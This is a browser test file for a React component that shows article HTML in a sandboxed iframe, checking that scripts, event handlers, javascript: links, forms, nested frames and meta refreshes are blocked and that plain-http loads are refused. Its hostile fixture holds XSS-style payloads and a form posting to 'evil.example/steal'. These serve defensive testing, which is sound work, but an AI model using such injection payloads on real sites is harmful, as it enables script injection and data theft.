/*
 * Checks in a browser that article HTML is shown in an isolated frame and that nothing in it can
 * act on the app. The mount helper renders the frame with a recording onWebLink callback and
 * returns the inner document once the article is in it. The tests then click inside that document,
 * add elements to it and watch what is refused or handed on. Two checks need no frame: one parses
 * the built document string, the other reads the policy text.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';
import { render } from 'vitest-browser-react';
import {
  articleContentSecurityPolicy,
  buildArticleDocument,
  RecommendContentFrame,
} from './RecommendContentFrame';

declare global {
  // Types the flag that the hostile article tries to set on the parent window; it is optional so
  // that it can be deleted after each test.
  interface Window {
    __pwned?: string;
  }
}

// Everything an article must not be able to do from inside the app.
const hostile = [
  '<p id="text">正文</p>',
  '<script>parent.__pwned = "script"; window.__ran = true;</script>',
  '<img id="img" src="data:," onerror="parent.__pwned = \'onerror\'">',
  '<a id="js" href="javascript:parent.__pwned=\'link\'">js</a>',
  '<a id="web" href="https://www.example.com/pe">资料库</a>',
  '<a id="upper" href="HTTP://www.example.com/UP">upper</a>',
  '<a id="mail" href="mailto:pe@example.com">mail</a>',
  '<a id="scheme" href="tvr://course/1">app</a>',
  '<a id="blank" href="https://www.example.com/blank" target="_blank">blank</a>',
  '<form id="form" action="https://evil.example/steal" method="post"><input name="q"><button id="submit">提交</button></form>',
  '<iframe id="nested" src="https://evil.example/frame"></iframe>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<svg><a id="svg" href="https://www.example.com/svg"><text y="20">svg</text></a></svg>',
].join('');

afterEach(() => {
  delete window.__pwned;
});

/**
 * The HTML passed in must contain an element with id "text", or the wait below times out.
 */
async function mount(html: string) {
  const onWebLink = vi.fn<(url: string) => void>();
  const screen = await render(
    <div style={{ height: 600 }}>
      <RecommendContentFrame html={html} onWebLink={onWebLink} />
    </div>,
  );
  const frame = screen.getByTestId('recommend-content-frame').element() as HTMLIFrameElement;
  // Until the article has loaded, the frame holds a document without that element.
  await vi.waitFor(() => expect(frame.contentDocument?.getElementById('text')).toBeTruthy());
  // Listeners are attached on load.
  await new Promise((r) => setTimeout(r, 50));
  return { frame, doc: frame.contentDocument!, onWebLink };
}

describe('RecommendContentFrame', () => {
  it('frames the content in the fixed document, sandboxed without scripts, forms or pop-ups', async () => {
    const { frame, doc } = await mount('<p id="text">正文</p><img src="data:,">');
    // An exact match, so any added permission fails the test. Same-origin access is what lets the
    // app, and this test, reach into the frame's document.
    expect(frame.getAttribute('sandbox')).toBe('allow-same-origin');
    expect(doc.documentElement.lang).toBe('zh');
    expect(doc.characterSet).toBe('UTF-8');
    expect(doc.querySelector('meta[name=viewport]')?.getAttribute('content')).toBe(
      'width=device-width, user-scalable=no, initial-scale=1.0, maximum-scale=1.0, minimum-scale=1.0',
    );
    expect(getComputedStyle(doc.body).marginTop).toBe('0px');
    expect(getComputedStyle(doc.querySelector('img')!).maxWidth).toBe('100%');
  });

  it('runs nothing of a hostile article and hands on only its web links', async () => {
    const { frame, doc, onWebLink } = await mount(hostile);
    expect(doc.getElementById('nested')).toBeNull();
    // The click order fixes the order of the calls expected below: web, upper, blank, then svg.
    // The js, mail, scheme and submit clicks must add none.
    for (const id of ['js', 'mail', 'scheme', 'web', 'upper', 'blank', 'submit']) {
      (doc.getElementById(id) as HTMLElement).click();
    }
    // SVG elements have no click() method, so the event is built by hand. It bubbles and can be
    // cancelled, as a real click does.
    doc.getElementById('svg')!.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    // Leaves time for a refresh, a form post or a late script to take effect before checking that
    // none did.
    await new Promise((r) => setTimeout(r, 300));
    expect(window.__pwned).toBeUndefined();
    // A second flag, set on the frame's own window, shows whether the script ran inside the frame
    // at all.
    expect((frame.contentWindow as Window & { __ran?: boolean }).__ran).toBeUndefined();
    expect(onWebLink.mock.calls.map(([url]) => url)).toEqual([
      'https://www.example.com/pe',
      'http://www.example.com/UP',
      'https://www.example.com/blank',
      'https://www.example.com/svg',
    ]);
    // Still the article: no link, form or refresh took the frame anywhere.
    expect(frame.contentDocument?.URL).toBe('about:srcdoc');
    expect(frame.contentDocument?.getElementById('text')).toBeTruthy();
  });

  it('builds a document that keeps the content and drops what would load or navigate by itself', () => {
    // DOMParser neither runs scripts nor loads pictures, so the string can be inspected without
    // side effects. Only the body is searched for meta elements, because the head has the
    // document's own.
    const doc = new DOMParser().parseFromString(buildArticleDocument(hostile), 'text/html');
    expect(doc.body.querySelector('script, iframe, meta, object, embed')).toBeNull();
    expect(doc.body.querySelector('#web')?.getAttribute('href')).toBe('https://www.example.com/pe');
    expect(
      doc.head.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
    ).toContain("script-src 'none'");
  });

  it.each([
    ['a picture', 'img', 'src'],
    ['a style sheet', 'link', 'href'],
  ])(
    'loads %s only over https: a plain-http one is refused before it is asked for',
    async (_n, tag, attr) => {
      const { doc } = await mount('<p id="text">正文</p>');
      // The listener has to be there before the element is added, or the refusal could be missed.
      // If nothing is refused, the promise never settles and the test times out.
      const refused = new Promise<string>((resolve) =>
        doc.addEventListener('securitypolicyviolation', (e) => resolve(e.blockedURI)),
      );
      // Created directly in the loaded document, so it does not pass through buildArticleDocument
      // and the policy alone must stop it.
      const element = doc.createElement(tag);
      // Without this rel the browser would not fetch the link as a style sheet, and there would be
      // nothing to refuse.
      if (tag === 'link') element.setAttribute('rel', 'stylesheet');
      element.setAttribute(attr, 'http://plain.example/track');
      doc.body.append(element);
      await expect(refused).resolves.toContain('http://plain.example');
    },
  );

  it('in a release build, no plain-http host is let in', () => {
    const policy = articleContentSecurityPolicy([]);
    // The pattern does not match "https:", where an s stands before the colon.
    expect(policy).not.toMatch(/http:/);
    expect(policy).toContain('img-src https: data: blob:');
  });
});
